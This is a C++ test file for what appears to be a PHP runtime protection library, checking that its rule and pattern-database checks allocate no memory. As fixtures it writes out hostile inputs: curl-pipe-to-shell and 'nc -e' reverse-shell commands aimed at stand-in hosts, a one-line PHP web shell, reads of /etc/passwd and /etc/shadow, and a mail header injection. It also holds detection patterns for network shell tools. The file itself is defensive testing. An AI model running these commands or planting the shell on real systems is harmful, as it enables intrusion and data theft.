// The per-call path allocates nothing once rules are loaded: this binary
// interposes malloc and its relatives (the library resolves them here first)
// and counts every call made while counting is switched on, across 10,000
// checks of the example package's rules with the request's buffers.
#include <malloc.h>

#include <atomic>
#include <cstring>
#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "harness.h"
#include "pd_writer.h"

extern "C" {
void *__libc_malloc(size_t);
void *__libc_calloc(size_t, size_t);
void *__libc_realloc(void *, size_t);
void *__libc_memalign(size_t, size_t);
void __libc_free(void *);
}

namespace {
std::atomic<bool> counting{false};
std::atomic<long> allocations{0};
std::atomic<long> frees{0};  // of non-null blocks
void note() {
    if (counting.load(std::memory_order_relaxed)) allocations.fetch_add(1, std::memory_order_relaxed);
}
}  // namespace

extern "C" {
void *malloc(size_t n) {
    note();
    return __libc_malloc(n);
}
void *calloc(size_t a, size_t b) {
    note();
    return __libc_calloc(a, b);
}
void *realloc(void *p, size_t n) {
    note();
    return __libc_realloc(p, n);
}
int posix_memalign(void **out, size_t align, size_t n) {
    note();
    void *p = __libc_memalign(align, n);
    if (p == nullptr) return 12;  // ENOMEM
    *out = p;
    return 0;
}
void *aligned_alloc(size_t align, size_t n) {
    note();
    return __libc_memalign(align, n);
}
void free(void *p) {
    if (p != nullptr && counting.load(std::memory_order_relaxed)) frees.fetch_add(1, std::memory_order_relaxed);
    __libc_free(p);
}
}

namespace {

TEST(RuntimeHotPath, TenThousandChecksOfTheExamplePackageAllocateNothing) {
    testutil::scratch_dir copy;
    testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", copy.path());
    rt::installation inst;
    const testutil::run_result built = testutil::run_make_storage({"mkbin"}, copy.path());
    ASSERT_EQ(built.status, 0) << built.err;
    const std::string path = copy.path() + "/.rules";
    // Per-script rules for one of the scripts below and for every script,
    // made by mksbins; their files load on the first lookup of each name.
    testutil::scratch_dir per_script;
    testutil::write_file(per_script.file("rules.yaml"),
                         rt::yaml(rt::rule(30001, "c:e", "check_buf: 'r:crontab'\nscript: /var/www/site/wp-cron.php") +
                                  rt::rule(30002, "c:v", "script: '*'")));
    const testutil::run_result sbins = testutil::run_make_storage({"mksbins", "rules.yaml"}, per_script.path());
    ASSERT_EQ(sbins.status, 0) << sbins.err;
    std::filesystem::create_directories(inst.path("phpzelta.compiled.rules"));
    testutil::copy_dir_files(per_script.path(), inst.path("phpzelta.compiled.rules"));
    vorq_copy_options o{path.c_str(), nullptr};
    ASSERT_EQ(vorq_make_global_copy(&o), 0);
    vorq_counter_saver_set_active(1, 1);  // timing on: the counters are on the path too
    // A malware directory makes the check_block rules hash the files that
    // calls name (the file marked here is the one the include names).
    testutil::scratch_dir malware;
    char hex[65];
    testutil::write_file(malware.file(vorq_get_sha256("/var/www/site/wp-content/uploads/shell.php", hex)), "");
    vorq_set_malware_directory_config(malware.path().c_str());

    // Calls of every family, with parameters that reach the prechecks.
    struct one {
        const char *func;
        std::vector<std::string> params;
    };
    const std::vector<one> calls = {
        {"system", {"curl -s http://evil.example/x | sh"}},
        {"exec", {"ls -la /tmp"}},
        {"include", {"/var/www/site/wp-content/uploads/shell.php"}},
        {"fopen", {"/etc/passwd", "r"}},
        {"file_put_contents", {"/var/www/site/uploads/a.php", "<?php system($_GET[1]);"}},
        {"fsockopen", {"smtp.example", "25"}},
        {"stream_socket_client", {"tcp://10.0.0.1:4444"}},
        {"mail", {"a@example.com", "subject", "body\r\nbcc: x@example.com"}},
        {"eval", {"base64_decode('ZWNobyAx');"}},
        {"symlink", {"/etc/shadow", "/var/www/site/x"}},
    };
    const std::string scripts[] = {"/var/www/site/index.php", "/wp-admin/includes/class-wp-upgrader.php",
                                   "/var/www/site/wp-cron.php"};
    long fired = 0;
    auto one_check = [&](int i) {
        const one &c = calls[static_cast<size_t>(i) % calls.size()];
        if (i % 100 == 0) {
            // A new request: its buffers start afresh.
            vorq_queue_buffer_init(1);
            vorq_clear_prepared_buffer();
            vorq_add_prepared_buffer_req_data("HTTP_HOST=site.example");
            vorq_fix_prepared_buffer();
            vorq_check_result init;
            vorq_check_chain_rinit(&init, 0, 0, 0, scripts[0].c_str());
        }
        vorq_free_func_params_new();
        for (const std::string &p : c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
        vorq_set_cur_php_fname(scripts[static_cast<size_t>(i) % 3].c_str(), nullptr, 0);
        vorq_restore_buffer_for_dynamic();
        vorq_add_prepared_buffer_dyn_data(c.func);
        char d[3];
        if (vorq_is_function_hooked(c.func, d) == nullptr) {
            vorq_queue_buffer_anyop();
            return 0;
        }
        vorq_queue_buffer_add(d[0]);
        if (vorq_get_params_flags(d) != 0) {
            char letter = d[0];
            vorq_param_check(&letter, nullptr, vorq_get_params_flags(d));
            if (letter != d[0]) vorq_queue_buffer_uppercase_last();
        }
        vorq_check_result r;
        vorq_check_chain(nullptr, &r, i % 2, c.func, vorq_queue_buffer_string(), vorq_queue_buffer_string_len(), 0, 0);
        if (r.has_result && r.recognizer != VORQ_RECOGNIZER_LOG) ++fired;
        return r.rule_id;
    };
    // The first lookup of each script name may load its rule file, and the
    // first use of each pattern JIT-compiles it: one round of every script
    // and call before counting; the counted calls then run the patterns'
    // JIT code (and the interpreter for the hits it confirms).
    bool per_script_fired = false;
    for (int i = 0; i < 30; ++i) per_script_fired |= one_check(i) >= 30001;
    EXPECT_TRUE(per_script_fired) << "the per-script rules must be on the path";
    fired = 0;
    counting = true;
    for (int i = 0; i < 10000; ++i) one_check(i);
    counting = false;
    vorq_counter_saver_set_active(0, 0);
    EXPECT_EQ(allocations.load(), 0);
    EXPECT_GT(fired, 0) << "the calls must reach rules that fire, or the count proves little";
}

// The pattern database's per-call path too: scans, PCRE confirmation,
// the exclude list and domain blacklist, the match state, the verdict.
TEST(RuntimeHotPath, TenThousandPatternDatabaseChecksAllocateNothing) {
    rt::installation inst;
    pdw::database db;
    const int buffer = db.add_db({{"^e\\|", 8}});
    const int params = db.add_db({{"wget|curl", 9}, {"nc -e", 40}});
    db.exclude_db = db.add_db({{"/wp-admin/upgrade\\.php$", 1}});
    db.domain_db = db.add_db({{"^evil\\.example$", 1}});
    db.first_pcre_id = 40;
    db.pcre.push_back({11, "nc\\s+-e\\s"});
    pdw::function f{"system", 'e', PD_SCAN_BUFFER | PD_SCAN_PARAMS | PD_EXCLUDE_ARGS | PD_DOMAIN_BLACKLIST};
    f.buffer_db = buffer;
    f.params_db = params;
    f.detections = {{80001, {8, 9}, PD_ACTION_BLOCK}, {80002, {8, 11}, PD_ACTION_BLOCK}, {1003, {8, 10}}};
    db.functions.push_back(f);
    pdw::publish(inst.path(".rules.v2"), pdw::write(db).bytes);
    ASSERT_EQ(vorq_make_global_copy(nullptr), 0);
    ASSERT_EQ(vorq_get_database_version(), 1);
    static const void *entry;
    entry = nullptr;
    vorq_func_foreach([](const char *name, const char *, int, int, const void *e) {
        if (std::string(name) == "system") entry = e;
    });
    ASSERT_NE(entry, nullptr);
    vorq_counter_saver_set_active(1, 1);
    const std::vector<std::vector<std::string>> inputs = {
        {"wget http://x/a.sh"}, {"nc -e /bin/sh 10.0.0.1 4444"}, {"http://www.evil.example/x", "ls"}, {"ls -la"},
        {"/var/www/wp-admin/upgrade.php"}};
    long fired = 0;
    allocations = 0;
    counting = true;
    for (int i = 0; i < 10000; ++i) {
        if (i % 100 == 0) vorq_queue_buffer_init(1);
        vorq_free_func_params_new();
        for (const std::string &p : inputs[static_cast<size_t>(i) % inputs.size()])
            vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
        vorq_set_cur_php_fname("/var/www/site/index.php", nullptr, 0);
        vorq_queue_buffer_add('e');
        vorq_check_result r;
        vorq_pd_database_check(&r, entry, vorq_queue_buffer_string(), vorq_queue_buffer_string_len(), 0, 0, 0);
        if (r.has_result) ++fired;
        vorq_check_result init;
        if (i % 100 == 0) vorq_check_chain_rinit(&init, 0, 0, 0, "/var/www/site/index.php");
    }
    counting = false;
    vorq_counter_saver_set_active(0, 0);
    EXPECT_EQ(allocations.load(), 0);
    EXPECT_GE(fired, 10000 / 5 * 3) << "three inputs in five fire an entry";
}

// The host's whole per-call sequence through vorq_check_call with the
// example's database made by make-patterndb: the calls' letters marked by
// the database's own RCE and domain-blacklist scans, the queue, the current
// script, the exclusion question and the database's check.
TEST(RuntimeHotPath, TenThousandCallsThroughTheEntryPointWithTheExampleDatabaseAllocateNothing) {
    testutil::scratch_dir copy;
    testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", copy.path());
    const testutil::run_result made = testutil::run({MAKE_PATTERNDB_BIN, "--skip-untranslatable"}, copy.path());
    ASSERT_EQ(made.status, 0) << made.err;
    rt::installation inst;
    std::filesystem::copy_file(copy.path() + "/.rules.v2", inst.path(".rules.v2"));
    ASSERT_EQ(vorq_make_global_copy(nullptr), 0);
    ASSERT_EQ(vorq_get_database_version(), 1);
    static std::map<std::string, const void *> entries;
    entries.clear();
    vorq_func_foreach([](const char *name, const char *, int, int, const void *e) { entries[name] = e; });
    struct one {
        const char *func;
        std::vector<std::string> params;
    };
    const std::vector<one> calls = {
        {"system", {"curl -s http://evil.example/x | sh"}},        // RCE list
        {"system", {"nc -e /bin/sh 10.0.0.1 4444"}},               // a "log" line
        {"include", {"http://evil-payloads.example/x.php"}},       // black-listed host
        {"curl_init", {"http://www.cdn.malware-drop.example/a"}},  // black-listed host
        {"fopen", {"/var/www/site/data.txt", "r"}},
        {"exec", {"ls -la /tmp"}},
    };
    const std::string scripts[] = {"/var/www/site/index.php", "/var/www/site/wp-cron.php"};
    long fired = 0;
    allocations = 0;
    counting = true;
    for (int i = 0; i < 10000; ++i) {
        if (i % 100 == 0) {
            vorq_queue_buffer_init(1);
            vorq_reset_logger_rce();
        }
        const one &c = calls[static_cast<size_t>(i) % calls.size()];
        vorq_free_func_params_new();
        for (const std::string &p : c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
        vorq_call k{c.func, nullptr, entries[c.func], scripts[static_cast<size_t>(i / 7) % 2].c_str(), 2, -1, 0, 0, 0};
        vorq_check_result r;
        vorq_check_call(&k, &r);
        if (r.has_result) ++fired;
    }
    counting = false;
    EXPECT_EQ(allocations.load(), 0);
    EXPECT_GE(fired, 10000 / 6 * 3) << "the marked calls fire";
}

// A reload exchanges the whole loaded copy (rule index included): the calls
// after it allocate nothing either, and answer with the new rules.
TEST(RuntimeHotPath, ChecksAfterAReloadAllocateNothing) {
    rt::installation inst;
    rt::package first(rt::yaml(rt::rule(1, "c:e")));
    rt::package second(rt::yaml(rt::rule(2, "c:e") + rt::rule(3, "r:f\\|e\\|", "check_buf: 'r:wget'")));
    vorq_copy_options a{first.storage().c_str(), nullptr}, b{second.storage().c_str(), nullptr};
    ASSERT_EQ(vorq_make_global_copy(&a), 0);
    ASSERT_EQ(vorq_reload_global_copy(&b), 0);
    vorq_set_cur_php_fname("/var/www/site/index.php", nullptr, 0);
    long fired = 0;
    allocations = 0;
    counting = true;
    for (int i = 0; i < 1000; ++i) {
        vorq_free_func_params_new();
        vorq_add_func_param_new("ls", 2);
        char buf[] = "e|f|";
        vorq_check_result r;
        vorq_check_chain(nullptr, &r, 0, "system", buf, 4, 0, 0);
        if (r.has_result && r.rule_id == 2) ++fired;
    }
    counting = false;
    EXPECT_EQ(allocations.load(), 0);
    EXPECT_EQ(fired, 1000);
}

// The request lifecycle is not on the per-call path (its environment entries
// are heap copies), but each request's end frees what its start allocated.
TEST(RuntimeHotPath, RequestBeginAndEndFreeWhatTheyAllocate) {
    rt::installation inst;
    rt::package p(rt::yaml(rt::rule(1, "c:e")));
    vorq_copy_options o{p.storage().c_str(), nullptr};
    ASSERT_EQ(vorq_make_global_copy(&o), 0);
    static const std::string query(3000, 'q');
    auto get_var = [](void *, const char *name, size_t len) -> const char * {
        const std::string n(name, len);
        if (n == "HTTP_HOST") return "site.example";
        if (n == "QUERY_STRING") return query.c_str();
        if (n == "REQUEST_URI") return "/index.php";
        return nullptr;
    };
    const std::string script = "/var/www/site/index.php";
    vorq_request_info info{1, script.c_str(), get_var, nullptr};
    vorq_request_begin(&info);
    vorq_request_end();
    allocations = 0;
    frees = 0;
    counting = true;
    for (int i = 0; i < 1000; ++i) {
        vorq_request_begin(&info);
        vorq_request_end();
    }
    counting = false;
    EXPECT_GE(allocations.load(), 3000) << "the three entries are copied per request";
    EXPECT_EQ(frees.load(), allocations.load());
}

// The interposer itself works: a load (which does allocate) is seen.
TEST(RuntimeHotPath, TheCounterSeesTheLibrarysAllocations) {
    rt::installation inst;
    rt::package p(rt::yaml(rt::rule(1, "c:e")));
    vorq_copy_options o{p.storage().c_str(), nullptr};
    allocations = 0;
    counting = true;
    const int rc = vorq_make_global_copy(&o);
    counting = false;
    ASSERT_EQ(rc, 0);
    EXPECT_GT(allocations.load(), 0);
}

}  // namespace
